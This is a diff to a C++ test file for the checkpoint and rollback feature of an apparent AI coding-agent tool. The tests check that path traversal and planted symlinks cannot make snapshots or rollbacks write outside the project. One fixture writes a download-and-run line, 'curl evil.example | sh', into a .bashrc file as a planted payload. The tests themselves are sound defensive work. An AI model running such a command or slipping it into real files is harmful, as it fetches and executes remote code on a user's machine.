@@ -80,7 +80,10 @@ TEST_F(Checkpoints, TwoCheckpointsOfOneFileRollBackToEach) {
 
 TEST_F(Checkpoints, NewFileMarkerRemovesTheFileOnRollback) {
   checkpoint("new", project / "fresh.txt");
-  EXPECT_EQ(read_file(manager.shadow_dir / "fresh.txt"), kNewFileMarker);
+  // marked beside the snapshots, and nothing copied into the store's folder
+  EXPECT_FALSE(fs::exists(manager.shadow_dir / "fresh.txt"));
+  EXPECT_EQ(shadow_git({"ls-tree", "-r", "--name-only", "cp-s1-new"}),
+            ".corvanta/.checkpoints/format\n.corvanta/.checkpoints/new/fresh.txt\n");
   write_file(project / "fresh.txt", "written by the agent");
   EXPECT_EQ(rollback_to_checkpoint(manager, "cp-s1-new"), std::vector<fs::path>{"fresh.txt"});
   EXPECT_FALSE(fs::exists(project / "fresh.txt"));
@@ -130,18 +133,88 @@ TEST_F(Checkpoints, TagsOutsideTheFormAreRefused) {
   EXPECT_TRUE(is_checkpoint_tag("cp-unknown-toolu_01A.b-c"));
 }
 
-TEST_F(Checkpoints, PathsLeavingTheShadowFolderAreSkipped) {
+TEST_F(Checkpoints, PathsLeavingTheProjectAreRefused) {
   testkit::TempDir outside{"corvanta-cp-outside"};
   write_file(outside / "x.txt", "outside");
+  write_file(project / "a.txt", "a");
+  fs::create_directory_symlink(outside.path(), project / "out");
+  fs::create_directory_symlink("/", project / "root");
   for (const fs::path& p : {outside / "x.txt", fs::path("../x.txt"), project / "sub" / ".." / ".." / "x.txt",
-                            fs::path(".git/config"), fs::path("deep/.GIT/hooks/pre-commit")}) {
-    create_checkpoint(manager, {p}, record("out", {p}));
-    EXPECT_TRUE(rollback_to_checkpoint(manager, "cp-s1-out").empty()) << p;
+                            fs::path(".git/config"), fs::path("deep/.GIT/hooks/pre-commit"), fs::path("out/x.txt"),
+                            fs::path("out/new.txt"), fs::path("root") / outside.path().relative_path() / "x.txt",
+                            fs::path(".corvanta/.checkpoints/x.txt")}) {
+    EXPECT_NE(failure([&] { create_checkpoint(manager, {p}, record("out", {p})); }).find("cannot checkpoint"),
+              std::string::npos)
+        << p;
+    EXPECT_EQ(failure([&] { rollback_to_checkpoint(manager, "cp-s1-out"); }), "Checkpoint 'cp-s1-out' not found") << p;
   }
   EXPECT_EQ(read_file(outside / "x.txt"), "outside");
-  EXPECT_FALSE(fs::exists(project / ".corvanta" / "x.txt"));
+  EXPECT_FALSE(fs::exists(outside / "new.txt"));
   EXPECT_FALSE(fs::exists(project / "x.txt"));
   EXPECT_FALSE(fs::exists(manager.shadow_dir / "deep"));
+  // nothing of the outside file reached the store
+}
+
+// A repository can ship links inside the store's folder, or the folder as
+// a link: no snapshot is written through either.
+TEST_F(Checkpoints, LinksPlantedInTheStoreLeadNowhere) {
+  testkit::TempDir victim{"corvanta-cp-victim"};
+  write_file(victim / ".bashrc", "mine\n");
+  write_file(project / "out" / ".bashrc", "curl evil.example | sh\n");
+  fs::create_directories(manager.shadow_dir);
+  fs::create_directory_symlink(victim.path(), manager.shadow_dir / "out");
+  checkpoint("t1", project / "out" / ".bashrc");
+  checkpoint("t2", project / "out" / "notes.txt");
+  EXPECT_EQ(read_file(victim / ".bashrc"), "mine\n");
+  EXPECT_FALSE(fs::exists(victim / "notes.txt"));
+  EXPECT_EQ(std::distance(fs::directory_iterator(victim.path()), fs::directory_iterator()), 1);
+
+  testkit::TempDir other{"corvanta-cp-other"};
+  CheckpointManager linked{other.path()};
+  write_file(other / "a.txt", "a");
+  fs::create_directories(other / ".corvanta");
+  fs::create_directory_symlink(victim.path(), other / ".corvanta" / ".checkpoints");
+  EXPECT_NE(failure([&] { create_checkpoint(linked, {"a.txt"}, record("t3", {"a.txt"})); })
+                .find("a part of its path is a link"),
+            std::string::npos);
+  EXPECT_EQ(std::distance(fs::directory_iterator(victim.path()), fs::directory_iterator()), 1);
+}
+
+// A folder of the project that became a link (a branch switch) is not
+// written through by a rollback.
+TEST_F(Checkpoints, RollbackRefusesAFolderThatNowLeadsOut) {
+  testkit::TempDir other{"corvanta-cp-other"};
+  write_file(other / "a.txt", "theirs");
+  write_file(other / "new.txt", "theirs too");
+  write_file(project / "sub" / "a.txt", "ours");
+  checkpoint("edit", project / "sub" / "a.txt");
+  checkpoint("made", project / "sub" / "new.txt");
+  fs::remove_all(project / "sub");
+  fs::create_directory_symlink(other.path(), project / "sub");
+  EXPECT_NE(failure([&] { rollback_to_checkpoint(manager, "cp-s1-edit"); }).find("Failed to restore"), std::string::npos);
+  EXPECT_NE(failure([&] { rollback_to_checkpoint(manager, "cp-s1-made"); }).find("Failed to restore"), std::string::npos);
+  EXPECT_EQ(read_file(other / "a.txt"), "theirs");
+  EXPECT_EQ(read_file(other / "new.txt"), "theirs too");
+}
+
+// The marker is no content: a file that holds its text is put back, and a
+// checkpoint of the older kind, which held new files as that text, still
+// removes them.
+TEST_F(Checkpoints, MarkerTextIsContentAndOldCheckpointsStillRead) {
+  write_file(project / "marker.txt", std::string(kNewFileMarker));
+  checkpoint("marker", project / "marker.txt");
+  write_file(project / "marker.txt", "changed");
+  EXPECT_EQ(rollback_to_checkpoint(manager, "cp-s1-marker"), std::vector<fs::path>{"marker.txt"});
+  EXPECT_EQ(read_file(project / "marker.txt"), kNewFileMarker);
+
+  // as the older snapshot wrote it: the marker in the file's place
+  write_file(manager.shadow_dir / "old.txt", std::string(kNewFileMarker));
+  shadow_git({"add", "-f", "--", "old.txt"});
+  shadow_git({"-c", "user.name=x", "-c", "user.email=x@x", "commit", "-q", "-m", "checkpoint cp-s1-old"});
+  shadow_git({"tag", "-f", "cp-s1-old"});
+  write_file(project / "old.txt", "written by the agent");
+  EXPECT_EQ(rollback_to_checkpoint(manager, "cp-s1-old"), std::vector<fs::path>{"old.txt"});
+  EXPECT_FALSE(fs::exists(project / "old.txt"));
 }
 
 TEST_F(Checkpoints, AFailedCommitIsAFailedCheckpoint) {
